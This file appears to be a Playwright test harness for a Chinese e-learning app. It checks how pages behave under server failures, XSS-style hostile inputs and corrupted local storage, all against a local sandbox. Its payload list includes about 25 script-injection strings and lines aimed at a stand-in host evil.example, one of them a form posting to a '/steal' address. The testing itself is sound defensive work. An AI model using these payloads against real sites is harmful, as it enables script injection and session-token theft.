// How the built app holds up when its tenant misbehaves, in Chromium against a sandbox of its own:
//   tenant   every tenant request of six pages fails four ways (500, an answer that is no JSON, the
//            connection dropped, a server that never answers): does the page say so within 26 s,
//            and is it whole again after a reload once the tenant is back?
//   hostile  script-bearing texts put where outside text reaches a page (server HTML, chat,
//            names, addresses): does any of them run, and does the token leave the tenant?
//   data     stored data corrupted or a save made while the tenant is away: does the app start,
//            and is what the learner did still there after a reload?
// Run: `tsx bench/faults.ts [tenant|hostile|data]…` after a build (E2E_DIST or dist/).
import { existsSync } from 'node:fs'
import { fileURLToPath } from 'node:url'
import { chromium, type Browser, type BrowserContext, type Page } from 'playwright-core'
import { startSandbox } from '../sandbox/server'
import { startStaticServer } from '../e2e/staticServer'
import { chromiumPath, PHONE } from '../e2e/browser'

const dist = process.env.E2E_DIST ?? fileURLToPath(new URL('../dist', import.meta.url))
const TOKEN = 'sandbox-learner-token'
const LEARNER = { id: 1001, nickname: '小林' }

const PAGES = [
  { name: 'home', path: '/pages/index' },
  { name: 'course', path: '/pages/course/index?id=101' },
  { name: 'live room', path: '/pages/cast/index?id=1' },
  { name: 'checkout', path: '/pages/buy/index?type=course&id=101' },
  { name: 'assistant', path: '/pages/knowledge-base/index?cid=101' },
  { name: 'question page', path: '/pages/question/index?type=practice&subType=chapter&id=1&cid=11' },
]

/** The sandbox's fault modes standing for what a learner's phone meets. */
const FAULTS = [
  { name: '500', body: { mode: 'fail', status: 500 } },
  { name: 'not JSON', body: { mode: 'fail', status: 200 } },
  { name: 'dropped', body: { mode: 'drop' } },
  { name: 'hung', body: { mode: 'hang' } },
]

// What a page says when it could not do its work.
const FAILURE_WORDS = /失败|重试|错误|异常|超时|网络|出错|不可用|稍后|无法|未能|断开/

interface Env { browser: Browser; app: string; tenant: string }

const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms))

async function post(tenant: string, path: string, body?: unknown, method = 'POST'): Promise<unknown> {
  const r = await fetch(tenant + path, { method, headers: { 'Content-Type': 'application/json' }, body: body === undefined ? undefined : JSON.stringify(body) })
  return r.json()
}

async function loggedIn(env: Env, extra: Record<string, unknown> = {}): Promise<BrowserContext> {
  const context = await env.browser.newContext(PHONE)
  const entries: Record<string, unknown> = { token: TOKEN, userInfo: LEARNER, ...extra }
  await context.addInitScript((e) => {
    if (sessionStorage.getItem('bench:seeded')) return
    sessionStorage.setItem('bench:seeded', '1')
    // "!key" is a key of the page's own, outside the app's storage prefix; "raw:" a value as written.
    for (const [k, v] of Object.entries(e)) localStorage.setItem(k.startsWith('!') ? k.slice(1) : 'kv:' + k, typeof v === 'string' && v.startsWith('raw:') ? v.slice(4) : JSON.stringify({ v }))
  }, entries)
  return context
}

/** Every line of text the page and its frames show, toasts and dialogs included. */
async function lines(page: Page): Promise<string[]> {
  const out: string[] = []
  for (const f of page.frames()) {
    const t = await f.evaluate(() => document.body?.innerText ?? '').catch(() => '')
    out.push(...t.split('\n').map((s) => s.trim()).filter(Boolean))
  }
  return out
}

// ——— tenant faults ———

async function tenantFaults(env: Env): Promise<string[]> {
  const rows: string[] = []
  let told = 0
  let whole = 0
  for (const p of PAGES) {
    // What the page shows when all is well: the lines a recovered page must show again.
    await post(env.tenant, '/__sandbox/reset')
    const base = await loggedIn(env)
    const bp = await base.newPage()
    await bp.goto(env.app + p.path)
    await sleep(8000)
    const baseline = new Set(await lines(bp))
    await base.close()

    for (const f of FAULTS) {
      await post(env.tenant, '/__sandbox/reset')
      await post(env.tenant, '/__sandbox/faults', { path: '/api/', ...f.body })
      const context = await loggedIn(env)
      const page = await context.newPage()
      const t0 = Date.now()
      await page.goto(env.app + p.path).catch(() => undefined)
      let said = ''
      while (!said && Date.now() - t0 < 26_000) {
        said = (await lines(page)).find((l) => !baseline.has(l) && FAILURE_WORDS.test(l)) ?? ''
        if (!said) await sleep(200)
      }
      const saidAt = said ? Date.now() - t0 : 0
      await post(env.tenant, '/__sandbox/faults', undefined, 'DELETE')
      await page.reload().catch(() => undefined)
      let back = 0
      const t1 = Date.now()
      while (Date.now() - t1 < 20_000) {
        const now = new Set(await lines(page))
        const shown = [...baseline].filter((l) => now.has(l)).length
        back = baseline.size ? shown / baseline.size : 1
        if (back >= 0.9) break
        await sleep(300)
      }
      await context.close().catch(() => undefined)
      if (said) told++
      if (back >= 0.9) whole++
      rows.push(`| ${p.name} | ${f.name} | ${said ? `${(saidAt / 1000).toFixed(1)} s: “${said.slice(0, 30)}”` : 'nothing said'} | ${back >= 0.9 ? 'yes' : `no (${Math.round(back * 100)} % of its lines)`} |`)
      console.log(rows.at(-1))
    }
  }
  return [
    `tenant faults: ${FAULTS.length * PAGES.length} cases; a clear message within 26 s in ${told}; whole again after a reload in ${whole}`,
    '| page | fault | message | whole after reload |', '|---|---|---|---|', ...rows,
  ]
}

// ——— hostile inputs ———

// Each sets a mark on the window if it runs; some load an address off the tenant.
const PAYLOADS = [
  '<img src=x onerror="window.__pwned=1">',
  '<svg onload="window.__pwned=1"></svg>',
  '<script>window.__pwned=1</script>',
  '<scr<script>ipt>window.__pwned=1</script>',
  '<scr&#105;pt>window.__pwned=1</scr&#105;pt>',
  '<a href="javascript:window.__pwned=1">点我</a>',
  '<a href="java&#9;script:window.__pwned=1">点我</a>',
  '<a href="javajavascript:script:window.__pwned=1">点我</a>',
  '<iframe src="javascript:parent.__pwned=1"></iframe>',
  '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<object data="javascript:window.__pwned=1"></object>',
  '<embed src="javascript:window.__pwned=1">',
  '<form action="https://evil.example/steal"><input name=q value=1><button>提交</button></form>',
  '<img src="https://evil.example/pixel.png">',
  '<link rel=stylesheet href="https://evil.example/x.css">',
  '<style>@import "https://evil.example/y.css";</style>',
  '<div style="background:url(https://evil.example/bg.png)">背景</div>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">',
  '<details open ontoggle="window.__pwned=1">',
  '<input autofocus onfocus="window.__pwned=1">',
  '<body onload="window.__pwned=1">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '"><img src=x onerror="window.__pwned=1">',
  '{{constructor.constructor(\'window.__pwned=1\')()}}',
  '$$\\href{javascript:window.__pwned=1}{公式}$$ [链接](javascript:window.__pwned=1) ![x](https://evil.example/md.png)',
]

interface Sink { name: string; path: string }

async function hostile(env: Env): Promise<string[]> {
  // Each sink carries the payload as outside text reaches that page.
  const only = process.env.FAULTS_SINK
  const sinks: Sink[] = ([
    { name: 'course text', path: '/pages/course/index?id=101' },
    { name: 'chat message', path: '/pages/cast/index?id=1' },
    { name: 'learner name', path: '/pages/cast/index?id=1' },
    { name: 'assistant answer', path: '/pages/knowledge-base/index?cid=101' },
    { name: 'page address', path: '' },
  ] as Sink[]).filter((x) => !only || x.name === only)
  const rows: string[] = []
  let ran = 0
  let leaked = 0
  let offSite = 0
  let total = 0
  for (const sink of sinks) {
    let sinkRan = 0
    let sinkLeaked = 0
    let sinkOff = 0
    for (const payload of PAYLOADS) {
      total++
      await post(env.tenant, '/__sandbox/reset')
      const context = await loggedIn(env, sink.name === 'learner name' ? { userInfo: { ...LEARNER, nickname: payload } } : {})
      let off = false
      let tokenOut = false
      let offUrl = ''
      await context.route((u) => u.hostname.endsWith('evil.example'), (r) => { off = true; offUrl ||= r.request().url() + ' from ' + r.request().frame().url().slice(0, 80); return r.abort() })
      context.on('request', (req) => {
        const u = req.url()
        if (!u.startsWith(env.tenant) && !u.startsWith(env.app) && (u.includes(TOKEN) || (req.headers().token ?? '').includes(TOKEN))) tokenOut = true
        if (u.startsWith(env.app) && u.includes(TOKEN)) tokenOut = true
      })
      const page = await context.newPage()
      let dialog = false
      page.on('dialog', (d) => { dialog = true; void d.dismiss().catch(() => undefined) })
      const path = await place(sink, payload, context)
      await page.goto(env.app + path).catch(() => undefined)
      if (sink.name === 'chat message') await chatSay(env, page, payload)
      if (sink.name === 'assistant answer') await askWith(env, page, payload)
      await sleep(2500)
      // Taps on whatever links the payload left, as a curious learner would.
      for (const f of page.frames()) {
        for (const a of await f.$$('a').catch(() => [])) await a.click({ timeout: 300, force: true }).catch(() => undefined)
      }
      await sleep(500)
      let pwned = false
      for (const f of page.frames()) pwned ||= await f.evaluate(() => Boolean((window as unknown as { __pwned?: unknown }).__pwned) || Boolean((parent as unknown as { __pwned?: unknown }).__pwned)).catch(() => false)
      // A picture or a stylesheet from elsewhere is counted apart: course texts carry pictures of any host.
      const bad = pwned || dialog
      if (bad) { sinkRan++; ran++ }
      if (off) { sinkOff++; offSite++ }
      if (tokenOut) { sinkLeaked++; leaked++ }
      if (off && process.env.FAULTS_VERBOSE) console.log(`  ${sink.name}: ${payload.slice(0, 50)} → ${offUrl}`)
      if (bad || tokenOut) console.log(`  ${sink.name}: ${payload.slice(0, 60)} → ${pwned ? 'ran' : dialog ? 'dialog' : off ? 'loaded off-site' : ''}${tokenOut ? ' token left' : ''}`)
      await context.close().catch(() => undefined)
    }
    rows.push(`| ${sink.name} | ${PAYLOADS.length} | ${PAYLOADS.length - sinkRan} | ${sinkOff} | ${sinkLeaked} |`)
    console.log(rows.at(-1))
  }
  return [
    `hostile inputs: ${total} tried; ${total - ran} survived (no script ran, no dialog opened); something loaded off the tenant in ${offSite}; the token left the tenant in ${leaked}`,
    '| where | tried | survived | loaded off-site | token left |', '|---|---|---|---|---|', ...rows,
  ]
}

async function place(sink: Sink, payload: string, context: BrowserContext): Promise<string> {
  if (sink.name === 'course text') {
    // The course's own description comes back as the tenant sends it, payload and all.
    await context.route(/\/api\/(course|lesson)\/detail/, async (route) => {
      const res = await route.fetch()
      let body: { data?: Record<string, unknown> } | null = null
      try { body = await res.json() } catch { return route.fulfill({ response: res }) }
      const d = body?.data
      if (d && typeof d === 'object') {
        for (const k of Object.keys(d)) if (/desc|content|intro|detail/i.test(k) && typeof d[k] === 'string') d[k] = String(d[k]) + payload
        for (const k of ['title', 'name']) if (typeof d[k] === 'string') d[k] = String(d[k]) + payload
      }
      return route.fulfill({ response: res, json: body })
    })
    return sink.path
  }
  if (sink.name === 'page address') {
    const q = encodeURIComponent(payload)
    const targets = [`/pages/webview/index?url=${encodeURIComponent('javascript:window.__pwned=1')}&title=${q}`, `/pages/course/index?id=${q}`, `/pages/buy/index?type=course&id=101&coupon=${q}`]
    return targets[PAYLOADS.indexOf(payload) % targets.length]
  }
  return sink.path
}

async function chatSay(env: Env, page: Page, payload: string): Promise<void> {
  await page.waitForSelector('[data-test="live-chat"] .live-chat__status.on', { timeout: 20_000 }).catch(() => undefined)
  await post(env.tenant, '/__sandbox/chatroom/1/post', { as: 'manager', text: payload })
  await post(env.tenant, '/__sandbox/chatroom/1/post', { as: 'learner', text: payload })
}

async function askWith(env: Env, page: Page, payload: string): Promise<void> {
  // The sandbox's answer repeats the question, so the payload is both the learner's words and the answer's.
  const box = page.locator('textarea').first()
  await box.fill(payload, { timeout: 15_000 }).catch(() => undefined)
  await page.keyboard.press('Enter').catch(() => undefined)
  await page.getByRole('button', { name: '发送' }).click({ timeout: 2000 }).catch(() => undefined)
  await sleep(4000)
}

// ——— data faults ———

async function dataFaults(env: Env): Promise<string[]> {
  const rows: string[] = []
  let kept = 0
  const cases = DATA_CASES
  for (const c of cases) {
    await post(env.tenant, '/__sandbox/reset')
    let ok = false
    let why = ''
    try { ({ ok, why } = await c.run(env)) } catch (e) { why = (e as Error).message.split('\n')[0] }
    if (ok) kept++
    rows.push(`| ${c.name} | ${ok ? 'yes' : 'no'} | ${why} |`)
    console.log(rows.at(-1))
  }
  return [`data faults: ${cases.length}; data kept and the app usable in ${kept}`, '| fault | kept | notes |', '|---|---|---|', ...rows]
}

interface DataCase { name: string; run: (env: Env) => Promise<{ ok: boolean; why: string }> }

/** A start with one stored entry replaced: the home page still paints its tabs and the page opens. */
function corrupted(name: string, key: string, raw: string, path = '/pages/index'): DataCase {
  return {
    name,
    async run(env) {
      const context = await loggedIn(env, { [key]: 'raw:' + raw })
      const page = await context.newPage()
      const errors: string[] = []
      page.on('pageerror', (e) => errors.push(e.message))
      await page.goto(env.app + path)
      await sleep(5000)
      const text = (await lines(page)).join(' ')
      await context.close()
      const ok = text.length > 10 && !errors.length
      return { ok, why: errors[0] ?? (ok ? '' : 'blank page') }
    },
  }
}

const DATA_CASES: DataCase[] = [
  corrupted('token not JSON', 'token', '{not json'),
  corrupted('user record not JSON', 'userInfo', '{"v": {"id":'),
  corrupted('user record a number', 'userInfo', '{"v": 42}'),
  corrupted('user record null', 'userInfo', '{"v": null}'),
  corrupted('settings cache not JSON', 'admin-config-cache', '[[['),
  corrupted('chosen tenant a number', 'qz-domain-app', '{"v": 7}'),
  corrupted('earlier user not JSON', 'oldUserInfo', '{{', '/pages/cast/index?id=1'),
  corrupted('kept positions not JSON', 'learningProgressOutbox', 'garbage', '/pages/course/index?id=101'),
  corrupted('kept positions wrong shape', 'learningProgressOutbox', '{"v": [1, "a", null]}', '/pages/course/index?id=101'),
  corrupted('playback rate a text', 'course-playbackRate', '{"v": "fast"}', '/pages/course/index?id=101'),
  corrupted('offline lesson record wrong shape', 'download-videoProps', '{"v": [null]}', '/pages/course/index?id=101'),
  corrupted('kept exam answers not JSON', '!examAnswers:1::', '}{', '/pages/question/index?type=practice&subType=chapter&id=1&cid=11'),
  corrupted('watermark cache wrong shape', 'cacheWaterMarkConfig', '{"v": "x"}', '/pages/cast/index?id=1'),
  corrupted('chosen knowledge base wrong shape', 'selectKnowledgeBase', '{"v": {"id": {}}}', '/pages/knowledge-base/index?cid=101'),
  {
    name: 'position played while the tenant is away',
    async run(env) {
      const context = await loggedIn(env)
      const page = await context.newPage()
      await page.goto(env.app + '/pages/course/index?id=101')
      await page.locator('[data-tab="lesson"]').click({ timeout: 15_000 })
      await page.locator('[data-lesson="10101"]').click({ timeout: 15_000 })
      const time = () => page.evaluate(() => (document.querySelector('[data-window="app-video"] video') as HTMLVideoElement | null)?.currentTime ?? 0)
      await page.waitForFunction(() => ((document.querySelector('[data-window="app-video"] video') as HTMLVideoElement | null)?.currentTime ?? 0) > 3, undefined, { timeout: 25_000 })
      await post(env.tenant, '/__sandbox/faults', { path: '/api/', mode: 'drop' })
      await sleep(12_000)
      const played = await time()
      await page.reload()
      await sleep(3000)
      await post(env.tenant, '/__sandbox/faults', undefined, 'DELETE')
      await page.reload()
      await sleep(8000)
      const saved = await fetch(env.tenant + '/__sandbox/course/progress?userId=' + LEARNER.id).then((r) => r.json()) as { data?: { lessonId: number; learnDuration: number }[] }
      await context.close()
      const held = saved.data?.find((p) => p.lessonId === 10101)?.learnDuration ?? 0
      return { ok: held >= Math.floor(played) - 2, why: `played to ${played.toFixed(1)} s, ${(played - 3).toFixed(0)} s of it offline; the tenant holds ${held} s` }
    },
  },
  {
    name: 'chat text when the send fails',
    async run(env) {
      const context = await loggedIn(env)
      const page = await context.newPage()
      await page.goto(env.app + '/pages/cast/index?id=1')
      await page.waitForSelector('[data-test="live-chat"] .live-chat__status.on', { timeout: 20_000 })
      for (const host of ['im1', 'im2', 'public']) await post(env.tenant, '/__sandbox/chat/host', { host, fail: 'network' })
      const input = page.locator('[data-test="live-chat"] textarea, [data-test="live-chat"] input[type="text"]').first()
      await input.fill('断网时写的话')
      await page.keyboard.press('Enter')
      await sleep(8000)
      const left = await input.inputValue().catch(() => '')
      await context.close()
      return { ok: left === '断网时写的话', why: `input holds “${left}”` }
    },
  },
]

// ——— run ———

async function main(): Promise<void> {
  if (!existsSync(dist + '/index.html')) throw new Error('build the app first (npm run build)')
  const which = process.argv.slice(2)
  const want = (k: string) => !which.length || which.includes(k)
  const sb = await startSandbox(0)
  const app = await startStaticServer(dist, { tenantOrigin: sb.origin, gatewayOrigin: sb.origin + '/gateway' })
  const browser = await chromium.launch({ executablePath: chromiumPath(), args: ['--disable-gpu', '--no-first-run', '--disable-background-networking', '--autoplay-policy=no-user-gesture-required'] })
  const env: Env = { browser, app: app.origin, tenant: sb.origin }
  const out: string[] = []
  try {
    if (want('tenant')) out.push(...await tenantFaults(env), '')
    if (want('hostile')) out.push(...await hostile(env), '')
    if (want('data')) out.push(...await dataFaults(env), '')
  } finally {
    await browser.close()
    await app.close()
    await sb.close()
  }
  console.log('\n' + out.join('\n'))
}

void main().catch((e) => { console.error(e); process.exit(1) })
